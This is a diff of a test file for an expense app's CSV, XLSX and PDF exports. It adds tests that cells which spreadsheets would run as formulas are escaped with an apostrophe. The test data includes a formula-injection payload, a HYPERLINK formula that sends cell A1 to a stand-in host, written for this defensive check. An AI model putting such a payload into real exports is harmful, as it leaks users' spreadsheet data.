@@ -1,6 +1,6 @@
 import { beforeEach, describe, expect, it, vi } from 'vitest'
 import Papa from 'papaparse'
-import { strFromU8, unzipSync, unzlibSync } from 'fflate'
+import { strFromU8, unzipSync } from 'fflate'
 import { createMemoryPlatform } from '@/platform/memory'
 import { setPlatform } from '@/platform'
 import { csvText } from './csvFile'
@@ -8,14 +8,19 @@ import { pdfBytes } from './pdfFile'
 import { CELL_TEXT_LIMIT, xlsxBytes } from './xlsxFile'
 import { exportFileName, exportRecords, type ExportType } from './exportFile'
 import type { ExportRow } from './exportRows'
+import { pdfPages as readPdf } from '@/testing/pdfReader'
+import { fetchFontFromDisk, fontFromDisk } from '@/testing/fontFiles'
 
 const row = (overrides: Partial<ExportRow> = {}): ExportRow =>
   ({ Date: '5-mar-2025', Amount: 12.5, Type: 'EXPENSE', Category: 'food', Note: '', ...overrides })
 
 const header = ['Date', 'Amount', 'Type', 'Category', 'Note']
 
+/** Texts that a spreadsheet program would run as a formula. */
+const FORMULAS = ['=HYPERLINK("http://x.example/?"&A1,"open")', '+1+2', '-2+3', '@SUM(1,2)', '\t=1+2', '\r=1+2']
+
 describe('CSV', () => {
-  const tricky = ['with, comma', 'with "quotes"', 'two\nlines', 'crlf\r\nend', 'सब्ज़ी ₹50 नमस्ते', ' padded ', '=1+2']
+  const tricky = ['with, comma', 'with "quotes"', 'two\nlines', 'crlf\r\nend', 'सब्ज़ी ₹50 नमस्ते', ' padded ', 'a=1+2']
 
   it('reads back every text intact, Hindi and "₹" included', () => {
     const rows = tricky.map((Note) => row({ Note }))
@@ -31,6 +36,11 @@ describe('CSV', () => {
 
   it('an empty range gives the header line alone', () => {
     expect(csvText([])).toBe('\uFEFFDate,Amount,Type,Category,Note\r\n')
+  })
+
+  it.each(FORMULAS)('writes a note starting %j behind an apostrophe, so no spreadsheet runs it', (note) => {
+    const parsed = Papa.parse<string[]>(csvText([row({ Amount: -12.5, Note: note, Category: note })]), { newline: '\r\n' }).data
+    expect(parsed[1]).toEqual(['5-mar-2025', '-12.5', 'EXPENSE', `'${note}`, `'${note}`])
   })
 })
 
@@ -71,6 +81,12 @@ describe('XLSX', () => {
     expect(readWorkbook(await xlsxBytes([])).rows).toHaveLength(1)
   })
 
+  it.each(FORMULAS)('writes a note starting %j as a text behind an apostrophe, the amount as a number', async (note) => {
+    const { rows } = readWorkbook(await xlsxBytes([row({ Amount: -12.5, Note: note })]))
+    expect(rows[1][1]).toEqual({ at: 'B2', kind: 'number', value: -12.5 })
+    expect(rows[1][4]).toEqual({ at: 'E2', kind: 'text', value: `'${note}` })
+  })
+
   it.each([
     ['a note of 100,000 characters', 'n'.repeat(100_000), 'n'.repeat(CELL_TEXT_LIMIT)],
     ['a cut that would fall inside an emoji', `${'n'.repeat(CELL_TEXT_LIMIT - 1)}💸 more`, 'n'.repeat(CELL_TEXT_LIMIT - 1)],
@@ -83,23 +99,14 @@ describe('XLSX', () => {
   })
 })
 
-/** The text drawn on each page, from the page's content stream. */
-function pdfPages(bytes: Uint8Array) {
-  const text = new TextDecoder('latin1').decode(bytes)
-  const pages = [...text.matchAll(/\/Type \/Page\n[^]*?\/MediaBox \[([^\]]+)\]\n\/Contents (\d+) 0 R/g)]
-  return pages.map(([, box, contents]) => {
-    const object = new RegExp(`\\n${contents} 0 obj\\n<<\\n/Length (\\d+)\\n/Filter /FlateDecode\\n>>\\nstream\\n`).exec(text)!
-    const start = object.index + object[0].length
-    const stream = unzlibSync(bytes.subarray(start, start + Number(object[1])))
-    const drawn = [...new TextDecoder('latin1').decode(stream).matchAll(/\((.*?)\) Tj/g)].map((m) => m[1])
-    return { box: box.split(' ').map(Number), drawn }
-  })
-}
+/** The lines shown on each page, as a PDF reader extracts them. */
+const pdfPages = (bytes: Uint8Array) => readPdf(bytes).map((page) => ({ box: page.box, drawn: page.lines.map((line) => line.text) }))
+const pdfOf = (rows: ExportRow[]) => pdfBytes(rows, fontFromDisk)
 
 describe('PDF', () => {
-  it('draws 1,000 rows on portrait A4 pages, the header row on each page', () => {
+  it('draws 1,000 rows on portrait A4 pages, the header row on each page', async () => {
     const rows = Array.from({ length: 1000 }, (_, i) => row({ Amount: i + 0.5, Note: `row ${i}` }))
-    const bytes = pdfBytes(rows)
+    const bytes = await pdfOf(rows)
     const pages = pdfPages(bytes)
     expect(pages.length).toBeGreaterThan(20)
     expect(pages.length).toBeLessThan(40)
@@ -115,13 +122,13 @@ describe('PDF', () => {
     expect(bytes.length).toBeLessThan(150_000)
   })
 
-  it('an empty range gives one page with the header row alone', () => {
-    expect(pdfPages(pdfBytes([])).map((p) => p.drawn)).toEqual([header])
+  it('an empty range gives one page with the header row alone', async () => {
+    expect(pdfPages(await pdfOf([])).map((p) => p.drawn)).toEqual([header])
   })
 
-  it('keeps the category readable beside a note that fills many pages', () => {
+  it('keeps the category readable beside a note that fills many pages', async () => {
     // one word too long for any line: the table gives it every width it can
-    const pages = pdfPages(pdfBytes([row({ Category: 'entertainment', Note: 'n'.repeat(100_000) })]))
+    const pages = pdfPages(await pdfOf([row({ Category: 'entertainment', Note: 'n'.repeat(100_000) })]))
     expect(pages.length).toBeGreaterThan(10)
     expect(pages[0].drawn.slice(0, 9)).toEqual([...header, '5-mar-2025', '12.5', 'EXPENSE', 'entertainment'])
   })
@@ -136,6 +143,7 @@ describe('writing the file', () => {
     fake.documents.write = async (name, data, mime) => { written.push({ name, data, mime }) }
     setPlatform(fake)
     vi.spyOn(console, 'log').mockImplementation(() => {})
+    vi.stubGlobal('fetch', fetchFontFromDisk)
   })
 
   it.each<[ExportType, string, string]>([
